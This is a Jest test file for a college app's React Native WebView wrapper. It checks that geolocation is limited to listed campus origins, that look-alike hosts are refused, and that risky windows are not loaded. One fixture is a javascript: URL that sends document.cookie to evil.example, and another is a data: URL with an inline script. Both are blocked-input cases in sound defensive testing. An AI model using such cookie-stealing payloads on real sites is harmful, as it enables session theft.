import { act, render } from '@testing-library/react-native';
import type React from 'react';
import type { ReactNode } from 'react';

import { openWindowEvent, shouldStartLoadEvent } from './nativeEventShapes';
import { WebView } from './NativeWebView';

type Props = Record<string, unknown> & {
  geolocationEnabled: boolean;
  source: { uri: string };
  onOpenWindow(event: { nativeEvent: Record<string, unknown> }): void;
  onShouldStartLoadWithRequest(request: Record<string, unknown>): boolean;
  onNavigationStateChange(state: Record<string, unknown>): void;
};

/**
 * The "mock" prefix is required: Jest moves the jest.mock call above the imports and lets its
 * factory use outer variables only when they are named so.
 */
const mockRendered: Props[] = [];
jest.mock('react-native-webview', () => {
  const { forwardRef } = jest.requireActual<typeof React>('react');
  return {
    __esModule: true,
    default: forwardRef<unknown, Props>((props, _ref): ReactNode => {
      mockRendered.push(props as Props);
      return null;
    }),
  };
});

/**
 * A function, because every render adds new props and handlers; a value kept from before an act
 * would be stale.
 */
const latest = () => mockRendered[mockRendered.length - 1]!;

function mount(url: string) {
  // Approves every request, so whatever is still not loaded was held back by the view itself.
  const onShouldStartLoad = jest.fn((_url: string) => true);
  render(
    <WebView
      url={url}
      userAgent="UA"
      pageOrigins={['https://cas.quvex.edu.cn/cas', 'http://oa.quvex.edu.cn/oa']}
      onShouldStartLoad={onShouldStartLoad}
      onNavigationStateChange={() => undefined}
      onLoadError={() => undefined}
      onFileDownload={() => undefined}
    />,
  );
  return onShouldStartLoad;
}

const page = (url: string) => ({
  url,
  title: '',
  loading: false,
  canGoBack: false,
  canGoForward: false,
});

describe('the position, for college pages only', () => {
  // Empties the array in place, since the mock goes on pushing to this same one.
  beforeEach(() => (mockRendered.length = 0));

  it('is given to a college page and taken away on any other site', () => {
    mount('http://oa.quvex.edu.cn/oa/');
    expect(latest().geolocationEnabled).toBe(true);
    act(() => {
      latest().onShouldStartLoadWithRequest({
        url: 'https://evil.example/track',
        isTopFrame: true,
        navigationType: 'click',
      });
    });
    expect(latest().geolocationEnabled).toBe(false);
    // The position comes back through a navigation state change alone, without a new load request.
    act(() => latest().onNavigationStateChange(page('https://cas.quvex.edu.cn/cas/')));
    expect(latest().geolocationEnabled).toBe(true);
  });

  it('is not given to a look-alike host', () => {
    // The host merely begins with a listed host's name and belongs to another domain, so the
    // origin has to be compared as a whole.
    mount('https://oa.quvex.edu.cn.evil.example/');
    expect(latest().geolocationEnabled).toBe(false);
  });

  it('tells the decision which frame asks, and whether the user tapped', () => {
    const decide = mount('http://oa.quvex.edu.cn/oa/');
    act(() => {
      latest().onShouldStartLoadWithRequest({
        url: 'sms:10086',
        isTopFrame: false,
        navigationType: 'other',
      });
    });
    // The gesture is read from navigationType: "other" gives false here, "click" gives true in the
    // iOS case further down.
    expect(decide).toHaveBeenLastCalledWith('sms:10086', { isTopFrame: false, userGesture: false });
    // A frame inside the page does not change what the page itself may do.
    expect(latest().geolocationEnabled).toBe(true);
  });
});

describe("the platforms' own request events", () => {
  beforeEach(() => (mockRendered.length = 0));
  const shown = { ...page('http://oa.quvex.edu.cn/oa/'), title: '办公' };

  it.each([
    ['android', undefined, { isTopFrame: undefined, userGesture: undefined }],
    ['ios', { isTopFrame: true, navigationType: 'click' }, { isTopFrame: true, userGesture: true }],
    [
      'ios',
      { isTopFrame: false, navigationType: 'other' },
      { isTopFrame: false, userGesture: false },
    ],
  ] as const)('%s %p reaches the decision as %p', (platform, origin, request) => {
    const decide = mount('http://oa.quvex.edu.cn/oa/');
    const event = shouldStartLoadEvent(platform, 'tel:110', shown, origin);
    act(() => void latest().onShouldStartLoadWithRequest(event));
    expect(decide).toHaveBeenLastCalledWith('tel:110', request);
  });

  it("follows Android's page requests with the position rule, as it cannot tell frames", () => {
    mount('http://oa.quvex.edu.cn/oa/');
    // With isTopFrame unknown, the request is treated as one of the page itself, so leaving for
    // another site takes the position away.
    const event = shouldStartLoadEvent('android', 'https://evil.example/', shown);
    act(() => void latest().onShouldStartLoadWithRequest(event));
    expect(latest().geolocationEnabled).toBe(false);
  });
});

describe('windows a page opens', () => {
  beforeEach(() => (mockRendered.length = 0));
  const opener = page('http://oa.quvex.edu.cn/oa/');

  it.each([
    ['ios', 'javascript:fetch("https://evil.example/?"+document.cookie)', false],
    ['ios', 'data:text/html,<script>alert(1)</script>', false],
    ['android', 'file:///data/data/cn.edu.quvex/files/download/x.html', false],
    ['android', 'blob:https://evil.example/8d1e', false],
    ['ios', 'about:blank', false],
    ['android', 'HTTPS://oa.quvex.edu.cn/oa/doc', true],
    ['ios', 'https://evil.example/', true],
  ] as const)('%s window for %p is loaded in the view: %p', (platform, target, loaded) => {
    const decide = mount('http://oa.quvex.edu.cn/oa/');
    act(() => latest().onOpenWindow({ nativeEvent: openWindowEvent(platform, target, opener) }));
    expect(latest().source).toEqual({ uri: loaded ? target : 'http://oa.quvex.edu.cn/oa/' });
    // System addresses and downloads still go to the decision first.
    expect(decide).toHaveBeenCalledWith(target, { isTopFrame: true, userGesture: undefined });
  });
});
